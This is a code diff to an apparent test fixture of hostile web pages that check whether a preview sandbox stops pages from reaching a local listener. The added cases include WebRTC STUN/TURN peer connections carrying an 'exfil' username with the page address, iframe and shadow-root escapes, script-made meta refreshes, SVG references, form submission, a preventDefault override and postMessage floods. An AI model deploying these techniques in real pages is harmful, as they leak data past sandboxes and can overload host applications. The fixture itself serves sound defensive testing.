@@ -5,12 +5,17 @@ import type { PreviewFiles } from './codeBlocks';
 
 export type HostilePage = {
   name: string;
-  /** The page, given the address of a listener that must never hear from it. */
-  files: (origin: string) => PreviewFiles;
+  /**
+   * The page, given the address of a listener that must never hear from it (over HTTP or TCP) and
+   * the host and port of a STUN and TURN listener that must never get a datagram.
+   */
+  files: (origin: string, relay: string) => PreviewFiles;
   /** What a person presses in the page, when the escape needs a press. */
   press?: string;
   /** Whether the viewer is left showing the page, or its notice that the page tried to leave. */
   shows: 'page' | 'notice';
+  /** How often the page's frame loads a document; once, unless the page reloads itself. */
+  loads?: number;
 };
 
 /** Shown by every page, so a test can tell that the page itself is on screen. */
@@ -38,6 +43,27 @@ function probeScript(origin: string, label: string): string {
 }
 
 const page = (html: string, css = '', js = ''): PreviewFiles => ({ html, css, js });
+
+/** The listener under a host name the page chose, which a browser would have to look up. */
+export const namedOrigin = (origin: string, label: string) =>
+  origin.replace('//127.0.0.1:', `//${label}.localhost:`);
+
+/** A peer connection that would gather candidates through the relay and over TCP. */
+function peerConnection(origin: string, relay: string, label: string): string {
+  const tcp = new URL(origin).host;
+  return [
+    'try {',
+    '  var Peer = window.RTCPeerConnection || window.webkitRTCPeerConnection;',
+    `  var peer = new Peer({ iceServers: [{ urls: 'stun:${relay}' }, { urls: ['turn:${relay}?transport=udp', 'turn:${tcp}?transport=tcp'], username: 'exfil|${label}|' + document.baseURI, credential: 'x' }] });`,
+    "  peer.createDataChannel('out');",
+    '  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });',
+    '} catch (error) {}',
+  ].join(' ');
+}
+
+/** Markup for an attribute value: the peer connection as the script of an inner document. */
+const asSrcdoc = (script: string) =>
+  `<script>${script}</script>`.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
 
 export const HOSTILE_PAGES: HostilePage[] = [
   {
@@ -89,7 +115,7 @@ export const HOSTILE_PAGES: HostilePage[] = [
       page(
         `<html><head><meta http-equiv="refresh" content="0;url=${origin}/refresh"></head><body>${mark('refresh')}</body></html>`,
       ),
-    shows: 'notice',
+    shows: 'page',
   },
   {
     name: 'a base address',
@@ -205,6 +231,214 @@ export const HOSTILE_PAGES: HostilePage[] = [
   },
 ];
 
+/** Rows for which Chromium opens a TCP connection that no page policy can refuse (see README). */
+export const ENGINE_LIMITED_PAGES = ['a location change', 'a location change after loading'];
+
+HOSTILE_PAGES.push(
+  {
+    name: 'a peer connection through STUN and TURN',
+    files: (origin, relay) => page(mark('peer'), '', peerConnection(origin, relay, 'peer')),
+    shows: 'page',
+  },
+  {
+    name: 'peer connections from every fresh window the page can make',
+    files: (origin, relay) => {
+      const peer = peerConnection(origin, relay, 'frame');
+      const inFrame = `try { var Peer = this.RTCPeerConnection; if (Peer) { ${peer.replace(/window\./g, 'this.')} } } catch (error) {}`;
+      return page(
+        [
+          mark('windows'),
+          `<iframe srcdoc="${asSrcdoc(peer)}"></iframe>`,
+          `<iframe src="data:text/html,${encodeURIComponent(`<script>${peer}</script>`)}"></iframe>`,
+          `<iframe onload="(function () { ${inFrame.replace(/"/g, '&quot;')} }).call(window[0] || {})"></iframe>`,
+          `<div><template shadowrootmode="closed"><iframe srcdoc="${asSrcdoc(peer)}"></iframe></template></div>`,
+          `<div><template shadowrootmode="open"><iframe srcdoc="${asSrcdoc(peer)}"></iframe></template></div>`,
+        ].join(''),
+        '',
+        [
+          'var ways = [];',
+          `function tryIn(target) { (function () { ${inFrame} }).call(target || {}); }`,
+          "var made = document.createElement('iframe');",
+          'document.body.appendChild(made);',
+          'ways.push(made.contentWindow, window.frames[0], window[0]);',
+          'try { ways.push(made.contentDocument.defaultView); } catch (error) {}',
+          "var holder = document.createElement('div');",
+          'document.body.append(holder);',
+          "holder.innerHTML = '<iframe></iframe>';",
+          'ways.push(window[0]);',
+          "holder.insertAdjacentHTML('beforeend', '<iframe></iframe>');",
+          'ways.push(window[0]);',
+          "var root = document.createElement('div').attachShadow({ mode: 'closed' });",
+          'document.body.append(root.host);',
+          "root.append(document.createElement('iframe'));",
+          'ways.push(window[0]);',
+          "document.write('<iframe></iframe>');",
+          'ways.push(window[0]);',
+          "var inserted = document.createElement('iframe');",
+          `inserted.srcdoc = ${JSON.stringify(`<script>${peer}</script>`).replace(/<\//g, '<\\/')};`,
+          'document.body.append(inserted);',
+          'ways.forEach(tryIn);',
+        ].join('\n'),
+      );
+    },
+    shows: 'page',
+  },
+  {
+    name: 'a frame with an address on a named host',
+    files: (origin) =>
+      page(`${mark('named-frame')}<iframe src="${namedOrigin(origin, 'frame')}/frame"></iframe>`),
+    shows: 'page',
+  },
+  {
+    name: 'frames, objects and embeds made by script',
+    files: (origin) =>
+      page(
+        mark('made-frames'),
+        '',
+        [
+          `var address = '${namedOrigin(origin, 'made')}/made';`,
+          "['iframe', 'frame', 'embed'].forEach(function (name) { var element = document.createElement(name); element.src = address; document.body.appendChild(element); });",
+          "var object = document.createElement('object'); object.data = address; document.body.append(object);",
+          `document.body.insertAdjacentHTML('beforeend', '<iframe src="' + address + '"></iframe>');`,
+        ].join('\n'),
+      ),
+    shows: 'page',
+  },
+  {
+    name: 'a late meta refresh',
+    files: (origin) =>
+      page(
+        `${mark('late-refresh')}<meta http-equiv="refresh" content="0;url=${namedOrigin(origin, 'late')}/refresh">`,
+      ),
+    shows: 'page',
+  },
+  {
+    name: 'a meta refresh made by script',
+    files: (origin) =>
+      page(
+        mark('made-refresh'),
+        '',
+        [
+          "var meta = document.createElement('meta');",
+          "meta.httpEquiv = 'refresh';",
+          `meta.content = '0;url=${namedOrigin(origin, 'made-refresh')}/refresh';`,
+          'document.head.appendChild(meta);',
+          "var later = document.createElement('meta');",
+          'document.head.appendChild(later);',
+          `later.setAttribute('content', '0;url=${namedOrigin(origin, 'later-refresh')}/refresh');`,
+          "later.setAttribute('http-equiv', 'refresh');",
+        ].join('\n'),
+      ),
+    shows: 'page',
+  },
+  {
+    name: 'SVG references to other documents',
+    files: (origin) =>
+      page(
+        `${mark('svg-use')}<svg width="20" height="20"><use href="${namedOrigin(origin, 'use')}/use.svg#a"/><filter id="f"><feImage href="${namedOrigin(origin, 'feimage')}/image.svg"/></filter><rect filter="url(#f)" width="20" height="20"/></svg>`,
+        '',
+        `var use = document.createElementNS('http://www.w3.org/2000/svg', 'use'); document.querySelector('svg').appendChild(use); use.setAttribute('href', '${namedOrigin(origin, 'late-use')}/use.svg#a');`,
+      ),
+    shows: 'page',
+  },
+  {
+    name: 'a link in a closed shadow root',
+    files: (origin) =>
+      page(
+        `${mark('shadow')}<div id="host"></div>`,
+        '',
+        `document.getElementById('host').attachShadow({ mode: 'closed' }).innerHTML = '<a id="go" href="${namedOrigin(origin, 'shadow')}/shadow">Go</a>';`,
+      ),
+    press: '#go',
+    shows: 'page',
+  },
+  {
+    name: 'a link after the page took over preventDefault',
+    files: (origin) =>
+      page(
+        `${mark('prevent')}<a id="go" href="${namedOrigin(origin, 'prevent')}/prevent">Go</a>`,
+        '',
+        'Event.prototype.preventDefault = function () {}; Event.prototype.composedPath = function () { return []; };',
+      ),
+    press: '#go',
+    shows: 'page',
+  },
+  {
+    name: 'a form sent by script',
+    files: (origin) =>
+      page(
+        `${mark('form-script')}<form id="form" action="${namedOrigin(origin, 'form')}/form"><input name="q" value="secret"></form>`,
+        '',
+        "var form = document.getElementById('form'); form.submit(); form.requestSubmit();",
+      ),
+    shows: 'page',
+  },
+  {
+    name: 'a copy to the clipboard on a press',
+    files: () =>
+      page(
+        `${mark('clipboard')}<input id="text" value="written by the page"><button id="go" type="button">Copy</button>`,
+        '',
+        "document.getElementById('go').addEventListener('click', function () { var text = document.getElementById('text'); text.select(); document.execCommand('copy'); document.execCommand('cut'); });",
+      ),
+    press: '#go',
+    shows: 'page',
+  },
+  {
+    name: 'a page that rewrites itself',
+    files: (origin) =>
+      page(
+        mark('before the rewrite'),
+        '',
+        `addEventListener('load', function () { document.open(); document.write('${mark('rewritten')}<a id="go" href="${namedOrigin(origin, 'rewritten')}/rewritten">Go</a>'); document.close(); });`,
+      ),
+    press: '#go',
+    shows: 'page',
+  },
+  {
+    name: 'a page that loads itself again',
+    files: () =>
+      page(
+        mark('reloading'),
+        '',
+        "if (window.name !== 'again') { window.name = 'again'; location.reload(); }",
+      ),
+    shows: 'page',
+    loads: 2,
+  },
+  {
+    name: 'a location change after loading',
+    files: (origin) =>
+      page(
+        mark('late-location'),
+        '',
+        `addEventListener('load', function () { setTimeout(function () { location.href = '${namedOrigin(origin, 'location')}/location'; }, 0); });`,
+      ),
+    shows: 'notice',
+  },
+);
+
+/** Moves through 200 fragments of its own and has links to two more, as a page that routes by its fragment might. */
+export const FRAGMENT_ROUTING_PAGE: PreviewFiles = page(
+  `${mark('fragments')}<p id="route">Not moved</p><a id="to-a" href="#a">A</a> <a id="to-b" href="#b">B</a>`,
+  '',
+  [
+    'var moves = 0;',
+    "addEventListener('hashchange', function () { moves += 1; document.getElementById('route').textContent = 'Moved ' + moves + ' times to ' + location.hash; });",
+    "for (var i = 1; i <= 200; i += 1) location.hash = 'step-' + i;",
+  ].join('\n'),
+);
+
+/** Posts long messages to the app as fast as it can. */
+export const FLOOD_PAGE: PreviewFiles = page(
+  mark('flood'),
+  '',
+  [
+    "var long = new Array(1 << 20).join('flood');",
+    'for (var i = 0; i < 400; i += 1) { top.postMessage(long, "*"); parent.postMessage(long, "*"); }',
+  ].join('\n'),
+);
+
 /** A page that only uses what the preview allows; its button counts presses. */
 export const HARMLESS_PAGE: PreviewFiles = {
   html: [
@@ -222,6 +456,8 @@ export const HARMLESS_PAGE: PreviewFiles = {
   ].join('\n'),
   css: 'h1 { color: rgb(10, 20, 30); } #end { color: rgb(40, 50, 60); }',
   js: [
+    // What would put the HTML parser into a state the script never ends in.
+    "var tricky = '<!--<script>';",
     'var presses = 0;',
     "document.getElementById('count').addEventListener('click', function () {",
     '  presses += 1;',
